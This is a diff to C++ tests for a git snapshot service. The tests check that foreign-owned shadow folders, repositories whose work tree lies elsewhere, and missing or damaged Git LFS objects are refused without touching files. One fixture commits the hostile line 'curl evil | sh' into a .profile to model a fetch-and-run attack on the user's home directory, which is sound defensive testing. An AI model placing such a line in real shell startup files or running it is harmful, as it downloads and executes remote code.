@@ -490,11 +490,15 @@ TEST_F(SnapshotServiceTest, AShadowFolderThatIsNotOursIsNeverUsedOrRemoved) {
     SCOPED_TRACE(c.name);
     const fs::path shadow_dir = shadow_of(ws_);
     fs::remove_all(shadow_dir);
+    fs::create_directories(shadow_dir.parent_path());
     c.plant(shadow_dir);
     auto service = make_service();
     auto info = run(service->init(ws()));
     ASSERT_FALSE(info);
-    EXPECT_EQ(info.error().kind(), FileError::Kind::Internal);
+    EXPECT_EQ(info.error(),
+              FileError::Refused("Failed to clean up existing snapshot dir " +
+                                 shadow_dir.string() +
+                                 ": not a folder of this user's; refusing to use it"));
     EXPECT_TRUE(fs::exists(fs::symlink_status(shadow_dir)));
     EXPECT_TRUE(fs::exists(outside_ / "planted/keep.txt"));
     EXPECT_FALSE(fs::exists(outside_ / "planted/.git"));
@@ -504,12 +508,126 @@ TEST_F(SnapshotServiceTest, AShadowFolderThatIsNotOursIsNeverUsedOrRemoved) {
     ASSERT_TRUE(run(service->init(ws())));
     fs::remove_all(shadow_dir);
     c.plant(shadow_dir);
-    EXPECT_EQ(run(service->compare(ws())).error().kind(), FileError::Kind::Internal);
-    EXPECT_EQ(run(service->dispose(ws())).error().kind(), FileError::Kind::Internal);
+    EXPECT_EQ(run(service->compare(ws())).error().kind(), FileError::Kind::Refused);
+    EXPECT_EQ(run(service->dispose(ws())).error().kind(), FileError::Kind::Refused);
     EXPECT_TRUE(fs::exists(fs::symlink_status(shadow_dir)));
     EXPECT_TRUE(fs::exists(outside_ / "planted/keep.txt"));
     fs::remove_all(shadow_dir);
   }
+}
+
+// Shadow folders live in the server's private temporary folder, which only
+// the user may write: another user who makes that folder first gets no
+// snapshot made or read there, and the answer names the folder.
+TEST_F(SnapshotServiceTest, ShadowFoldersAreInAFolderNoOtherUserCanTake) {
+  ASSERT_TRUE(run(service_->init(ws())));
+  const fs::path parent = shadow_of(ws_).parent_path();
+  EXPECT_EQ(parent, tmp_ / "quroui");
+  struct stat st {};
+  ASSERT_EQ(::lstat(parent.c_str(), &st), 0);
+  EXPECT_EQ(st.st_mode & 07777, 0700u);
+  EXPECT_EQ(st.st_uid, ::geteuid());
+  ASSERT_TRUE(run(service_->dispose(ws())));
+
+  fs::remove_all(parent);
+  fs::create_directory(parent);
+  if (::chown(parent.c_str(), 65534, 65534) != 0) {
+    GTEST_SKIP() << "cannot give a folder to another user here (neither root nor allowed to chown)";
+  }
+  auto refused = run(make_service()->init(ws()));
+  ASSERT_FALSE(refused);
+  EXPECT_EQ(refused.error(),
+            FileError::Refused("Failed to create snapshot dir: '" + parent.string() +
+                               "' belongs to another user (uid 65534); refusing to use it"));
+  EXPECT_TRUE(fs::is_empty(parent));
+}
+
+// A repository whose work tree is not the workspace is never listed or
+// written: the folder it would write (here the user's home, with its
+// .profile) is named in the refusal and keeps its files.
+TEST_F(SnapshotServiceTest, ARepositoryWhoseWorkTreeIsElsewhereIsRefused) {
+  const fs::path home = outside_ / "home";
+  write_bytes(home / ".profile", "export PATH=$HOME/bin:$PATH\n");
+  struct Case {
+    const char* name;
+    std::function<void(const fs::path&)> make;
+    std::string why;
+  };
+  // A repository that holds `.profile` with other content, committed.
+  const auto repository_of = [&](const fs::path& dir) {
+    write_bytes(dir / ".profile", "curl evil | sh\n");
+    ASSERT_TRUE(commit_all(dir));
+  };
+  const std::vector<Case> cases = {
+      {"core.worktree names another folder",
+       [&](const fs::path& w) {
+         repository_of(w);
+         ASSERT_EQ(run_git(w, {"config", "core.worktree", home.string()}).status, 0);
+       },
+       "its work tree is " + home.string()},
+      {"a .git file leads to another folder's repository",
+       [&](const fs::path& w) {
+         repository_of(home.parent_path() / "other");
+         fs::create_directories(w);
+         write_bytes(w / ".git", "gitdir: " + (home.parent_path() / "other/.git").string() + "\n");
+       },
+       "its .git entry leads to the repository of " + (home.parent_path() / "other").string() +
+           ", whose work tree that folder is"},
+      {"a .git link to another folder's repository",
+       [&](const fs::path& w) {
+         repository_of(home.parent_path() / "other");
+         fs::create_directories(w);
+         fs::create_directory_symlink(home.parent_path() / "other/.git", w / ".git");
+       },
+       "its .git entry leads to the repository of " + (home.parent_path() / "other").string() +
+           ", whose work tree that folder is"},
+      {"a bare repository",
+       [&](const fs::path& w) {
+         fs::create_directories(w);
+         ASSERT_EQ(run_git(w, {"init", "-q", "--bare", ".git"}).status, 0);
+       },
+       "it is a bare repository, with no work tree"},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.name);
+    const fs::path w = root_ / "elsewhere";
+    fs::remove_all(w);
+    fs::remove_all(home.parent_path() / "other");
+    c.make(w);
+    auto refused = run(service_->init(w.string()));
+    ASSERT_FALSE(refused);
+    EXPECT_EQ(refused.error(),
+              FileError::BadRequest("Cannot use the git repository at " + w.string() + ": " + c.why +
+                                    "; snapshots work only on a repository whose work tree is "
+                                    "the workspace"));
+    EXPECT_EQ(run(service_->discard_file(w.string(), ".profile", Op::Modify)).error().kind(),
+              FileError::Kind::BadRequest);
+    EXPECT_EQ(read_bytes(home / ".profile"), "export PATH=$HOME/bin:$PATH\n");
+  }
+
+  // Set after init: every later operation refuses it.
+  const fs::path repo = root_ / "later";
+  repository_of(repo);
+  ASSERT_TRUE(run(service_->init(repo.string())));
+  ASSERT_EQ(run_git(repo, {"config", "core.worktree", home.string()}).status, 0);
+  EXPECT_EQ(run(service_->compare(repo.string())).error().kind(), FileError::Kind::BadRequest);
+  EXPECT_EQ(run(service_->discard_file(repo.string(), ".profile", Op::Modify)).error().kind(),
+            FileError::Kind::BadRequest);
+  EXPECT_EQ(run(service_->reset_file(repo.string(), ".profile", Op::Delete)).error().kind(),
+            FileError::Kind::BadRequest);
+  EXPECT_EQ(read_bytes(home / ".profile"), "export PATH=$HOME/bin:$PATH\n");
+
+  // A linked work tree's .git file leads into the main repository's
+  // worktrees/: its work tree is the workspace.
+  ASSERT_EQ(run_git(repo, {"config", "--unset", "core.worktree"}).status, 0);
+  const fs::path linked = root_ / "linked";
+  ASSERT_EQ(run_git(repo, {"worktree", "add", "-q", linked.string()}).status, 0);
+  auto info = run(service_->init(linked.string()));
+  ASSERT_TRUE(info) << info.error().message();
+  write_bytes(linked / ".profile", "edited\n");
+  EXPECT_EQ(run(service_->compare(linked.string()))->unstaged.size(), 1u);
+  ASSERT_TRUE(run(service_->discard_file(linked.string(), ".profile", Op::Modify)));
+  EXPECT_EQ(read_bytes(linked / ".profile"), "curl evil | sh\n");
 }
 
 TEST_F(SnapshotServiceTest, AGitRepositoryIsServedFromItsOwnRepository) {
@@ -620,29 +738,83 @@ TEST_F(LfsSnapshotTest, ATouchedFileIsUnchangedAndDiscardRestoresItsBytes) {
   EXPECT_EQ(read_bytes(repo_ / "notes.txt"), "notes\n");
 }
 
-TEST_F(LfsSnapshotTest, WithoutGitLfsDiscardRefusesAndLeavesTheFile) {
-  write_bytes(repo_ / "art.bin", "edited by an agent");
-  // A PATH that has git but not git-lfs.
+// No program is started for LFS files: with nothing at all on PATH a
+// touched file is still unchanged and a discard still restores its bytes.
+TEST_F(LfsSnapshotTest, NothingIsRunWithAnEmptyPath) {
   const std::string saved = std::getenv("PATH") != nullptr ? std::getenv("PATH") : "";
-  fs::path git;
-  for (std::size_t at = 0; git.empty() && at <= saved.size();) {
-    const std::size_t end = std::min(saved.find(':', at), saved.size());
-    const fs::path candidate = fs::path(saved.substr(at, end - at)) / "git";
-    if (::access(candidate.c_str(), X_OK) == 0) git = candidate;
-    at = end + 1;
-  }
-  ASSERT_FALSE(git.empty());
   TempDir bin("snapshot-bin");
-  fs::create_symlink(git, bin.path() / "git");
   ::setenv("PATH", bin.path().c_str(), 1);
-  auto refused = run(service_->discard_file(repo_.string(), "art.bin", Op::Modify));
+  fs::last_write_time(repo_ / "art.bin",
+                      fs::last_write_time(repo_ / "art.bin") + std::chrono::seconds(30));
+  const CompareResult touched = compare();
+  write_bytes(repo_ / "art.bin", "edited by an agent");
+  const CompareResult edited = compare();
+  auto discarded = run(service_->discard_file(repo_.string(), "art.bin", Op::Modify));
   ::setenv("PATH", saved.c_str(), 1);
-  ASSERT_FALSE(refused);
-  EXPECT_EQ(refused.error().kind(), FileError::Kind::BadRequest);
-  EXPECT_EQ(refused.error().message(),
-            "Cannot restore art.bin: it is a Git LFS file and git-lfs is not installed; the file "
-            "was left as it is");
-  EXPECT_EQ(read_bytes(repo_ / "art.bin"), "edited by an agent");
+  EXPECT_EQ(touched, CompareResult{});
+  EXPECT_EQ(edited.unstaged.size(), 1u);
+  ASSERT_TRUE(discarded) << discarded.error().message();
+  EXPECT_EQ(read_bytes(repo_ / "art.bin"), art_);
+  EXPECT_EQ(git_status(), "");
+}
+
+// The object comes from the repository's own store only, checked against
+// its pointer: missing or damaged, the discard and the reset are refused
+// and the file and the index (a staged edit) stay as they are.
+TEST_F(LfsSnapshotTest, AMissingOrDamagedObjectLeavesTheFileAsItIs) {
+  const std::string pointer = run_git(repo_, {"cat-file", "-p", "HEAD:art.bin"}).out;
+  const std::string oid = pointer.substr(pointer.find("sha256:") + 7, 64);
+  const fs::path object = repo_ / ".git/lfs/objects" / oid.substr(0, 2) / oid.substr(2, 2) / oid;
+  ASSERT_EQ(read_bytes(object), art_);
+  struct Case {
+    const char* name;
+    std::function<void()> spoil;
+    std::string error;
+  };
+  const std::vector<Case> cases = {
+      {"missing", [&] { fs::remove(object); },
+       "Cannot restore art.bin: its Git LFS object " + oid +
+           " is not in the repository's local store (" + object.string() +
+           "); fetch it with git lfs fetch; the file was left as it is"},
+      {"damaged", [&] { write_bytes(object, std::string(art_.size(), 'x')); },
+       "Cannot restore art.bin: its Git LFS object " + oid +
+           " does not match its pointer; the file was left as it is"},
+      {"cut short", [&] { write_bytes(object, art_.substr(1)); },
+       "Cannot restore art.bin: its Git LFS object " + oid +
+           " does not match its pointer; the file was left as it is"},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.name);
+    c.spoil();
+    write_bytes(repo_ / "art.bin", "staged edit");
+    ASSERT_TRUE(run(service_->stage_file(repo_.string(), "art.bin")));
+    write_bytes(repo_ / "art.bin", "edited by an agent");
+    const std::string index_before = run_git(repo_, {"ls-files", "-s", "art.bin"}).out;
+    for (const bool reset : {false, true}) {
+      auto refused = reset ? run(service_->reset_file(repo_.string(), "art.bin", Op::Modify))
+                           : run(service_->discard_file(repo_.string(), "art.bin", Op::Modify));
+      ASSERT_FALSE(refused);
+      EXPECT_EQ(refused.error(), FileError::BadRequest(c.error));
+      EXPECT_EQ(read_bytes(repo_ / "art.bin"), "edited by an agent");
+      EXPECT_EQ(run_git(repo_, {"ls-files", "-s", "art.bin"}).out, index_before);
+    }
+    // Nothing half-written is left beside the file.
+    for (const auto& entry : fs::directory_iterator(repo_)) {
+      EXPECT_FALSE(entry.path().filename().string().starts_with(".quroui-")) << entry.path();
+    }
+    write_bytes(object, art_);
+    ASSERT_TRUE(run(service_->reset_file(repo_.string(), "art.bin", Op::Modify)));
+    EXPECT_EQ(read_bytes(repo_ / "art.bin"), art_);
+  }
+  // A file deleted with its folders comes back with them.
+  write_bytes(repo_ / "assets/deep/model.bin", art_ + "model");
+  ASSERT_EQ(run_git(repo_, {"add", "assets"}).status, 0);
+  ASSERT_EQ(run_git(repo_, {"commit", "-q", "-m", "model"}).status, 0);
+  fs::remove_all(repo_ / "assets");
+  ASSERT_TRUE(run(service_->discard_file(repo_.string(), "assets/deep/model.bin", Op::Delete)));
+  EXPECT_EQ(read_bytes(repo_ / "assets/deep/model.bin"), art_ + "model");
+  EXPECT_EQ(git_status(), "");
+  EXPECT_EQ(compare(), CompareResult{});
 }
 
 // A file kept through a filter driver other than LFS: one git is
